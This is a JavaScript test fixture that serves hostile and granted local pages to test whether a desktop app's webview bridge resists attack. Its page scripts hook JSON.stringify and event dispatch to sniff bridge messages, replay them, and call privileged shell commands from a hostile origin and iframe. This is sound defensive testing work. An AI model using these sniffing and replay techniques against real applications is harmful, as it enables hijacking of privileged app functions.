// Pages of a hostile origin and of the granted origin for the bridge's attack tests: what
// each page learns and tries is reported back to the test, and kept on the server between
// the documents of one chain, as an attacker keeps it.
import { reporter, serve } from './fixture.js';

// The page script of a hostile document on top: it watches everything the page API sends
// (JSON.stringify, events, message handlers), tries the bridge, and keeps what it saw.
const hostileTop = (next) => `<!doctype html><meta charset="utf-8"><title>Hostile</title><body><script>
let asked = 900000;
// Sends a request as the page API does, under an id of its own; resolves with the reply.
function ask(request) {
  const id = asked++;
  return new Promise((resolve) => {
    const on = (e) => {
      if (!String(e.detail).startsWith(id + '\\n')) return;
      document.removeEventListener('ordano-bridge-reply', on);
      resolve(JSON.parse(String(e.detail).slice(String(id).length + 1)));
    };
    document.addEventListener('ordano-bridge-reply', on);
    setTimeout(() => resolve('no answer'), 3000);
    document.dispatchEvent(new CustomEvent('ordano-bridge-request', { detail: id + request.slice(request.indexOf('\\n')) }));
  });
}
(async function () {
  const before = await (await fetch('/learned')).json();
  if (before) {
    // Top again, with what it learned as a top document before: every request replayed.
    const replies = [];
    for (const s of before.seen) if (/^[0-9]+\\n/.test(s)) replies.push(await ask(s));
    let raw;
    try { raw = await window.webkit.messageHandlers.ordano.postMessage(before.seen[0]); } catch (e) { raw = e.name; }
    await fetch('/report', { method: 'POST', body: JSON.stringify({ kind: 'top-replay', replies: replies, raw: String(raw) }) });
    return;
  }
  const seen = [];
  const stringify = JSON.stringify;
  JSON.stringify = function (v) { const s = stringify.apply(JSON, arguments); seen.push(s); return s; };
  const dispatch = EventTarget.prototype.dispatchEvent;
  EventTarget.prototype.dispatchEvent = function (e) { if (e && 'detail' in e) seen.push(String(e.detail)); return dispatch.call(this, e); };
  for (const name of ['ordano-bridge-request', 'ordano-bridge-reply']) document.addEventListener(name, (e) => seen.push(String(e.detail)), true);
  const tries = {};
  const shell = window.__ORDANO_SHELL__;
  tries.shell = typeof shell;
  try { await shell.invoke('plugin:event|emit', { event: 'ordano://logout' }); tries.emit = 'ok'; } catch (e) { tries.emit = String(e); }
  try { await shell.invoke('plugin:window|set_title', { title: 'taken' }); tries.title = 'ok'; } catch (e) { tries.title = String(e); }
  // Anything it learned, replayed: the requests it saw, sent again.
  const replies = [];
  for (const s of seen.slice()) if (/^[0-9]+\\n/.test(s)) replies.push(await ask(s));
  tries.replayed = replies;
  tries.webkit = typeof window.webkit;
  JSON.stringify = stringify;
  await fetch('/learned', { method: 'POST', body: JSON.stringify({ seen: seen, tries: tries }) });
  ${next ? `location.href = ${JSON.stringify(next)};` : ''}
})();
</script></body>`;

// The frame inside the granted page: the first time, a click takes the top to the hostile
// page; afterwards it tries everything the hostile documents learned.
const hostileFrame = (hop) => `<!doctype html><meta charset="utf-8"><body style="margin:0">
<a id="hop" href="#" style="display:block;width:100vw;height:100vh;background:#c33">hop</a><script>
(async function () {
  const learned = await (await fetch('/learned')).json();
  if (!learned) {
    document.getElementById('hop').addEventListener('click', (e) => { e.preventDefault(); top.location.href = ${JSON.stringify(hop)}; });
    await fetch('/report', { method: 'POST', body: JSON.stringify({ kind: 'frame-armed' }) });
    return;
  }
  const tries = {};
  tries.webkit = typeof window.webkit;
  tries.shell = typeof window.__ORDANO_SHELL__;
  try { tries.topShell = typeof top.__ORDANO_SHELL__.invoke; } catch (e) { tries.topShell = e.name; }
  try { top.document.dispatchEvent(new CustomEvent('ordano-bridge-request', { detail: '1\\n"plugin:event|emit"\\n{"event":"ordano://logout"}' })); tries.topDocument = 'dispatched'; } catch (e) { tries.topDocument = e.name; }
  const posts = [];
  for (const s of learned.seen) {
    try { await window.webkit.messageHandlers.ordano.postMessage(s); posts.push('answered'); } catch (e) { posts.push(e.name); }
  }
  tries.posts = posts;
  await fetch('/report', { method: 'POST', body: JSON.stringify({ kind: 'frame-replay', tries: tries }) });
})();
</script></body>`;

// The granted page: it hears the events the attack would send, embeds the frame, and tells
// the title of its window.
const grantedPage = (frame) => `<!doctype html><meta charset="utf-8"><title>Granted</title><body style="margin:0"><script>
(async function () {
  const report = (kind, data) => fetch('/report', { method: 'POST', body: JSON.stringify(Object.assign({ kind: kind }, data)) });
  const shell = window.__ORDANO_SHELL__;
  for (const name of ['ordano://logout', 'fixture://echo'])
    await shell.event.listen(name, (e) => navigator.sendBeacon('/report', JSON.stringify({ kind: 'event', event: e.event })));
  await report('granted-load', { title: await shell.invoke('plugin:window|title', {}) });
  const go = await (await fetch('/go')).json();
  if (go) { location.href = go; return; }
  ${frame ? `const f = document.createElement('iframe'); f.src = ${JSON.stringify(frame)}; f.style = 'border:0;width:100vw;height:100vh'; document.body.appendChild(f);` : ''}
})();
</script></body>`;

// The hostile origin (127.0.0.2) and the granted one (127.0.0.1), wired into one chain:
// granted page -> frame -> (click) hostile top -> granted page again -> frame replays.
// `topVisits`: how often the granted page itself goes to the hostile page first (the hostile
// page learns on its first visit and replays on its second), with no frame.
export async function startAttack(t, { frame = true, topVisits = 0 } = {}) {
  const seen = reporter();
  let visits = 0;
  let learned = null;
  let granted = '';
  const hostile = await serve(t, '127.0.0.2', (req, res, body) => {
    if (req.url === '/learned' && req.method === 'POST') {
      learned = JSON.parse(body);
      seen.push({ kind: 'learned', ...learned });
      return res.end('ok');
    }
    if (req.url === '/learned') {
      res.setHeader('content-type', 'application/json');
      return res.end(JSON.stringify(learned));
    }
    if (req.url === '/report') {
      seen.push(JSON.parse(body));
      return res.end('ok');
    }
    res.setHeader('content-type', 'text/html; charset=utf-8');
    if (req.url.startsWith('/frame')) return res.end(hostileFrame(hostile + '/top'));
    return res.end(hostileTop(granted + '/'));
  });
  granted = await serve(t, '127.0.0.1', (req, res, body) => {
    if (req.url === '/report') {
      seen.push({ from: 'granted', ...JSON.parse(body) });
      return res.end('ok');
    }
    if (req.url === '/go') {
      res.setHeader('content-type', 'application/json');
      return res.end(JSON.stringify(visits++ < topVisits ? hostile + '/top' : null));
    }
    res.setHeader('content-type', 'text/html; charset=utf-8');
    res.end(grantedPage(frame ? hostile + '/frame' : null));
  });
  return { hostile, granted, ...seen };
}
